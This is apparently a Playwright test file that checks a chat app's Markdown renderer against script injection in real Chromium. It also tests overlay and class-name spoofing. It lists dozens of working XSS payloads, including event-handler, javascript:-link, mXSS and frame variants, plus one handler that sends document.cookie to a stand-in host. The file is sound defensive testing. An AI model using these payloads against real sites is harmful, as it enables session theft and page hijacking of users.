// Known script-injection payloads rendered by the Markdown view in real Chromium: none may run script,
// navigate, open a frame or a window, or reach another origin. The view's modules are bundled for the
// page here, so the test does not depend on any screen of the app.
import { fileURLToPath } from 'node:url';
import { build } from 'esbuild';
import { buildHarness, openHarness } from './component-harness';
import { expect, test } from './fixtures';

/**
 * Resolved from this module's own address, so the folder is found whatever directory the run
 * starts in.
 */
const VIEW_DIR = fileURLToPath(new URL('../client/src/components/ua-markdown/', import.meta.url));

/**
 * An iife bundle exports nothing to the page, so the entry hangs the renderer on window, where
 * page.evaluate can reach it. The sanitizer is given the browser's own window, so the payloads
 * meet Chromium's real parser.
 */
const ENTRY = `
import { createSanitizer } from './sanitize';
import { createMarkdownView } from './view';
const view = createMarkdownView({ sanitize: createSanitizer(window) });
window.__renderMessage = (source, showLine) => view.render(source, showLine);
`;

/**
 * Holds the promise rather than the text, so calls that overlap share one build. The variable
 * lives as long as the worker process, and each worker makes its own bundle.
 */
let bundle: Promise<string> | undefined;
function viewBundle(): Promise<string> {
  // The entry has no file of its own, so resolveDir is what its relative imports are looked up
  // from. With write set to false, esbuild returns the result in outputFiles instead of putting it
  // on disk.
  bundle ??= build({
    stdin: { contents: ENTRY, resolveDir: VIEW_DIR, loader: 'ts' },
    bundle: true,
    write: false,
    format: 'iife',
    platform: 'browser',
    target: 'es2020',
    logLevel: 'silent',
  }).then((result) => result.outputFiles[0].text);
  return bundle;
}

// No "=", quotes or spaces, so that it stays a valid unquoted attribute value for the Markdown renderer.
const PWN = 'Object.assign(window,{__pwned:1})';
// The same from inside a frame.
const PWN_TOP = 'Object.assign(top,{__pwned:1})';
/**
 * The .invalid ending is reserved and never resolves, so no real host can be reached even if a
 * request slipped past the route handler.
 */
const EVIL = 'https://evil.invalid';

/**
 * Each pair is a test title and the message source. Titles must stay unique, since Playwright
 * refuses duplicates within a file's describe block. In these strings \n and \t are a real line
 * break and a real tab, which some of the cases depend on.
 */
const PAYLOADS: Array<[string, string]> = [
  ['script element', `<script>${PWN}</script>`],
  ['unclosed script', `前文<script>${PWN}`],
  ['outside script source', `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`],
  ['script rebuilt by the cleaning', `<scr<script></script>ipt>${PWN}</scr<script></script>ipt>`],
  ['unquoted handler', `<img src=x onerror=${PWN}>`],
  ['single-quoted handler', `<img src=x onerror='${PWN}'>`],
  ['spaced handler', `<img src="x" onerror = "${PWN}">`],
  ['handler after a line break', `<img src=x onerror\n=${PWN}>`],
  ['slashes for spaces', `<img/src=x/onerror=${PWN}>`],
  ['entity inside a handler', `<img src=x onerror=Object.assign(&#119;indow,{__pwned:1})>`],
  ['handler that evals its source', `<img src=x:alert(1) onerror=eval(src)>`],
  ['handler that calls out', `<img src=x onerror="fetch('${EVIL}/'+document.cookie)">`],
  ['svg onload', `<svg onload=${PWN}>`],
  ['svg onload without a space', `<svg/onload=${PWN}>`],
  ['svg script', `<svg><script>${PWN}</script></svg>`],
  ['svg animate', `<svg><animate onbegin=${PWN} attributeName=x dur=1s>`],
  ['svg script link', `<svg><a xlink:href="javascript:${PWN}"><text x=20 y=20>点</text></a></svg>`],
  ['mXSS through math', `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`],
  ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`],
  ['textarea breakout', `<textarea><img src=x onerror=${PWN}></textarea>`],
  ['template in select', `<select><template><img src=x onerror=${PWN}></template></select>`],
  ['script link', `<a href="javascript:${PWN}">点</a>`],
  ['script link with an entity', `<a href="jav&#x61;script:${PWN}">点</a>`],
  [
    'script link all in entities',
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${PWN}">点</a>`,
  ],
  ['script link with a named colon', `<a href="javascript&colon;${PWN}">点</a>`],
  ['script link with a tab', `<a href="java\tscript:${PWN}">点</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">点</a>`],
  ['markdown script link with an entity', `[点](jav&#x61;script:${PWN})`],
  ['data link', `<a href="data:text/html,<script>${PWN}</script>">点</a>`],
  [
    'area script link',
    `<map name=m><area shape=rect coords=0,0,99,99 href="javascript:${PWN}"></map><img usemap=#m src=x>`,
  ],
  ['click handler on a link', `<a href=# onclick=${PWN}>点</a>`],
  ['focus handler', `<input autofocus onfocus=${PWN}>`],
  ['focus handler on a div', `<div tabindex=1 onfocus=${PWN}>焦点</div>`],
  ['toggle handler', `<details open ontoggle=${PWN}><summary>开</summary>x</details>`],
  ['body onload', `<body onload=${PWN}>`],
  ['media source error', `<video><source onerror=${PWN}></video>`],
  ['audio error', `<audio src=x onerror=${PWN}>`],
  ['image input error', `<input type=image src=x onerror=${PWN}>`],
  ['script frame', `<iframe src="javascript:${PWN_TOP}"></iframe>`],
  ['srcdoc frame', `<iframe srcdoc="<script>${PWN_TOP}</script>"></iframe>`],
  ['outside frame', `<iframe src="${EVIL}/"></iframe>`],
  ['object', `<object data="${EVIL}/x.html"></object>`],
  [
    'object with an inline page',
    `<object type="text/html" data="data:text/html,<script>${PWN_TOP}</script>">`,
  ],
  ['embed', `<embed src="${EVIL}/x.swf">`],
  ['form', `<form action="${EVIL}/steal"><input name=q value=1><button>发送</button></form>`],
  ['control naming a form', `<form id=f></form><button form=f formaction="${EVIL}/steal">发送</button>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['base address', `<base href="${EVIL}/"><img src=x>`],
  ['outside stylesheet', `<link rel=stylesheet href="${EVIL}/x.css">`],
  ['style import', `<style>@import '${EVIL}/x.css';</style>`],
  ['unclosed style import', `<style>@import url(${EVIL}/y.css);`],
  ['code fence language breakout', '```x--><img src=x onerror=' + PWN + '>\ncode\n```'],
  ['picture from another site', `<img src="${EVIL}/a.png">`],
  ['Markdown picture from another site', `![图](${EVIL}/b.png)`],
  ['protocol-relative picture', `<img src="//evil.invalid/c.png">`],
  ['picture set from another site', `<img src="/d.png" srcset="${EVIL}/d.png 2x">`],
  ['video poster from another site', `<video poster="${EVIL}/p.png"></video>`],
  ['background picture in a style', `<div style="background:url(${EVIL}/bg.png)">x</div>`],
  [
    'form controls',
    `<input value=密码><button>确定</button><select><option>1</option></select><textarea>x</textarea>`,
  ],
  ['made-up element around a script', `<narration><script>${PWN}</script></narration>`],
  // Code is kept as written for the renderer to escape, so its markup must stay text.
  ['script in a code fence', '```html\n<script>' + PWN + '</script>\n<img src=x onerror=' + PWN + '>\n```'],
  ['script in an unclosed code fence', '看：\n~~~\n<script>' + PWN + '</script><svg onload=' + PWN + '>'],
  ['script in inline code', '`<script>' + PWN + '</script><img src=x onerror=' + PWN + '>`'],
  [
    'script in a fence inside raw HTML',
    '<div>\n```\n<script>' + PWN + '</script>\n<img src=x onerror=' + PWN + '>\n```\n</div>',
  ],
];

// One test per payload gives each a fresh page, so a __pwned flag or a stray listener from one
// payload cannot colour the result of the next.
test.describe('the Markdown view runs nothing from a message', () => {
  for (const [name, payload] of PAYLOADS) {
    test(name, async ({ page, baseURL }) => {
      // The route handler answers every request of this origin, so the fallback host need not
      // exist; it only has to be a valid origin to compare with.
      const origin = baseURL ? new URL(baseURL).origin : 'http://talewisp.test';
      const outside: string[] = [];
      // Everything is answered here: a blank page at the origin, 404 for other same-origin addresses,
      // and any other origin is recorded and refused.
      await page.route('**/*', (route) => {
        const url = route.request().url();
        if (new URL(url).origin !== origin) {
          outside.push(url);
          return route.abort();
        }
        if (new URL(url).pathname === '/markdown-safety') {
          return route.fulfill({
            contentType: 'text/html',
            body: '<!doctype html><html><body></body></html>',
          });
        }
        // The 404 matters to the image payloads: src=x resolves to /x on this origin, fails to
        // load and fires the error event, so a surviving onerror handler would really run.
        return route.fulfill({ status: 404, body: '' });
      });
      await page.goto(`${origin}/markdown-safety`);
      // Passed as content, the script is placed inline and causes no request of its own.
      await page.addScriptTag({ content: await viewBundle() });

      const dialogs: string[] = [];
      // The listeners are attached after the goto above, so the test's own navigation is not
      // counted and the list must stay empty.
      const navigations: string[] = [];
      const popups: string[] = [];
      // Once a dialog listener exists, Playwright no longer closes dialogs by itself. Without the
      // dismiss, an alert would block the page and the test would hang instead of failing on the
      // list.
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      page.on('framenavigated', (frame) => navigations.push(frame.url()));
      page.on('popup', (popup) => popups.push(popup.url()));

      // The payload travels as an argument and is never pasted into the function's source, so its
      // quotes and tags reach the renderer unchanged.
      const html = await page.evaluate((source) => {
        const render = (window as unknown as { __renderMessage(s: string, l: boolean): string })
          .__renderMessage;
        const box = document.createElement('div');
        box.className = 'ua__markdown';
        // Script elements set through innerHTML do not execute, while handlers such as onerror do.
        // A script tag that got through is therefore caught by the check of the returned HTML, not
        // by the flag.
        box.innerHTML = render(source, true);
        document.body.append(box);
        // Tap everything; real web links are kept from leaving the page, anything else may act.
        document.addEventListener('click', (event) => {
          // The protocol is that of the resolved address: href="#" counts as http: and is held
          // back, while a javascript: link keeps its own protocol and would run. Handlers on the
          // element itself have already fired when the click bubbles up to the document.
          const link = (event.target as Element).closest?.('a[href], area[href]') as HTMLAnchorElement | null;
          if (link && ['http:', 'https:', 'mailto:'].includes(link.protocol)) event.preventDefault();
        });
        // querySelectorAll returns a fixed list, so elements added or removed by a handler do not
        // disturb the loop.
        for (const el of box.querySelectorAll<HTMLElement>('*')) {
          for (const type of [
            'mouseover',
            'mouseenter',
            'pointerdown',
            'focusin',
            'toggle',
            'animationstart',
          ]) {
            el.dispatchEvent(new Event(type, { bubbles: true }));
          }
          // Optional calls, because not every element has these methods; SVG elements, for one,
          // have no click().
          el.focus?.();
          el.click?.();
        }
        return box.innerHTML;
      }, payload);
      // The checks below are for things that must not happen and are not retried, so late image
      // errors, timers and navigations need this time to show up first.
      await page.waitForTimeout(400);

      expect(await page.evaluate(() => typeof (window as unknown as { __pwned?: unknown }).__pwned)).toBe(
        'undefined',
      );
      expect(dialogs).toEqual([]);
      expect(navigations).toEqual([]);
      expect(popups).toEqual([]);
      expect(outside).toEqual([]);
      // The list includes the main frame, so a length of one means no payload opened a frame.
      expect(page.frames()).toHaveLength(1);
      expect(page.url()).toBe(`${origin}/markdown-safety`);
      // Text is serialised with its < as &lt;, so code samples that merely show a script tag do
      // not match; only real elements do. The \b keeps a longer tag name that starts with one of
      // these from matching.
      expect(html).not.toMatch(
        /<(script|iframe|object|embed|form|base|meta|link|style|svg|math|input|button|select|textarea)\b/i,
      );
    });
  }

  test('a script in code shows as text and runs nothing', async ({ page }) => {
    await page.setContent('<!doctype html><html><body></body></html>');
    await page.addScriptTag({ content: await viewBundle() });
    // Both lines would vanish into elements if parsed as HTML: the first as a script, the second
    // as an unknown iostream tag. The expected lines are this same string split at its line break.
    const code = `<script>${PWN}</script>\n#include <iostream>`;
    const shown = await page.evaluate(
      (source) => {
        const render = (window as unknown as { __renderMessage(s: string, l: boolean): string })
          .__renderMessage;
        const box = document.createElement('div');
        box.innerHTML = render(source, true);
        document.body.append(box);
        return {
          lines: [...box.querySelectorAll('.code-lines > li')].map((li) => li.textContent),
          inline: box.querySelector('p code')?.textContent,
          elements: box.querySelectorAll('script, iostream').length,
        };
      },
      '用 `<script>` 标签：\n\n```html\n' + code + '\n```',
    );
    expect(shown).toEqual({ lines: code.split('\n'), inline: '<script>', elements: 0 });
    expect(await page.evaluate(() => typeof (window as unknown as { __pwned?: unknown }).__pwned)).toBe(
      'undefined',
    );
  });

  test('ordinary content still renders: emphasis, links, tables and a numbered code block', async ({
    page,
  }) => {
    await page.setContent('<!doctype html><html><body></body></html>');
    await page.addScriptTag({ content: await viewBundle() });
    const facts = await page.evaluate(() => {
      const render = (window as unknown as { __renderMessage(s: string, l: boolean): string })
        .__renderMessage;
      const box = document.createElement('div');
      // The code block has an empty second line. It still counts but carries no number, which is
      // why the expected numbers are 1 and 3.
      box.innerHTML = render(
        '**你好** [官网](https://example.com)\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n```js\nlet a = 1;\n\nlet b = 2;\n```',
        true,
      );
      document.body.append(box);
      return {
        bold: box.querySelector('strong')?.textContent,
        link: [box.querySelector('a')?.getAttribute('target'), box.querySelector('a')?.getAttribute('rel')],
        table: box.querySelector('table')?.className,
        lines: [...box.querySelectorAll('.code-lines > li .line-num')].map((n) =>
          n.getAttribute('data-line'),
        ),
        copy: box.querySelector('a.copy-btn')?.getAttribute('code-data-index'),
      };
    });
    expect(facts).toEqual({
      bold: '你好',
      link: ['_blank', 'noopener noreferrer'],
      table: 'table',
      lines: ['1', '3'],
      copy: '0',
    });
  });
});

test.describe('the Markdown view in the app', () => {
  test.beforeAll(async () => {
    await buildHarness();
  });

  test('an overlay written in a message stays inside its bubble and covers nothing', async ({
    page,
    baseURL,
  }) => {
    await openHarness(page, baseURL!, {
      md: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">盖住</div>',
    });
    const box = await page.getByTestId('markdown').boundingBox();
    const overlay = await page.getByText('盖住').boundingBox();
    expect(overlay!.y).toBeGreaterThanOrEqual(box!.y);
    expect(overlay!.y + overlay!.height).toBeLessThanOrEqual(box!.y + box!.height);
    // The control above the message can still be tapped.
    const share = await page.getByTestId('share-button').boundingBox();
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="share-button"]') !== null,
      [share!.x + share!.width / 2, share!.y + share!.height / 2],
    );
    expect(hit).toBe(true);
  });

  test('taps on links and pictures go nowhere; the copy link still copies', async ({ page, baseURL }) => {
    const popups: string[] = [];
    page.on('popup', (popup) => popups.push(popup.url()));
    await openHarness(page, baseURL!, {
      md: '[站内](/pages/x) [锚点](#top) [外站](https://example.com/) ![图](/imgStorage/admin/static/5.png)\n\n```\nlet a = 1;\n```',
    });
    const before = page.url();
    for (const name of ['站内', '锚点', '外站']) await page.getByRole('link', { name }).tap();
    await page.getByRole('img', { name: '图' }).tap();
    await page.waitForTimeout(300);
    expect(page.url()).toBe(before);
    expect(popups).toEqual([]);
    await page.locator('a.copy-btn').tap();
    await expect(page.getByText('复制成功')).toBeVisible();
  });

  // The app's own class names, written in a message: none may give it the look or the acts of the app's
  // layers or of the code block's copy link.
  const CLASS_PAYLOADS: Array<[string, string]> = [
    ['the pop-up library overlay', '<div class="van-overlay">盖住</div>'],
    ['a centred pop-up', '<div class="van-popup van-popup--center">盖住</div>'],
    ["the app's backdrop", '<div class="tw-backdrop">盖住</div>'],
    ['an overlay by id', '<div id="app" class="van-overlay van-popup">盖住</div>'],
    ['an overlay left open before a code block', '<div class="van-overlay" title=\n\n```\nlet a = 1;\n```'],
    ['a copy link to an outside page', `<a class="copy-btn" href="${EVIL}/">盖住</a>`],
    [
      'a copy link with a copy index to an outside page',
      `<a class="copy-btn" code-data-index="0" href="${EVIL}/">盖住</a>\n\n\`\`\`\nlet a = 1;\n\`\`\``,
    ],
  ];

  for (const [name, md] of CLASS_PAYLOADS) {
    test(`${name} stays an ordinary part of the message`, async ({ page, baseURL }) => {
      const outside: string[] = [];
      const popups: string[] = [];
      await page.route(`${EVIL}/**`, (route) => {
        outside.push(route.request().url());
        return route.abort();
      });
      page.on('popup', (popup) => popups.push(popup.url()));
      await openHarness(page, baseURL!, { md });
      const before = page.url();

      const facts = await page.evaluate(() => {
        const box = document.querySelector('[data-testid="markdown"]')!;
        const frame = box.getBoundingClientRect();
        const inside = [...box.querySelectorAll('*')].every((el) => {
          const r = el.getBoundingClientRect();
          return (
            r.top >= frame.top - 1 &&
            r.bottom <= frame.bottom + 1 &&
            getComputedStyle(el).position !== 'fixed'
          );
        });
        // What the renderer makes (code blocks) may keep its classes; a copy link never has an address.
        const made = /^(?:language-|hljs|markdown-wrap|copy-btn$|code-lines|line-num$)/;
        const written = [...box.querySelectorAll('[class], [id]')].filter(
          (el) =>
            el.id !== '' ||
            (el.className !== 'ua__markdown' && !made.test(el.className)) ||
            (el.className === 'copy-btn' && el.hasAttribute('href')),
        );
        return { inside, written: written.map((el) => el.outerHTML) };
      });
      expect(facts).toEqual({ inside: true, written: [] });

      // The control above the message can still be tapped, and tapping the message goes nowhere.
      const share = await page.getByTestId('share-button').boundingBox();
      const hit = await page.evaluate(
        ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="share-button"]') !== null,
        [share!.x + share!.width / 2, share!.y + share!.height / 2],
      );
      expect(hit).toBe(true);
      const words = page.getByTestId('markdown').getByText('盖住');
      if (await words.count()) await words.tap();
      await page.waitForTimeout(300);
      await page.screenshot({
        path: `test-results/markdown-class-${CLASS_PAYLOADS.findIndex(([n]) => n === name)}.png`,
      });
      expect(page.url()).toBe(before);
      expect(popups).toEqual([]);
      expect(outside).toEqual([]);
      await expect(page.getByText('复制成功')).toHaveCount(0);
    });
  }
});
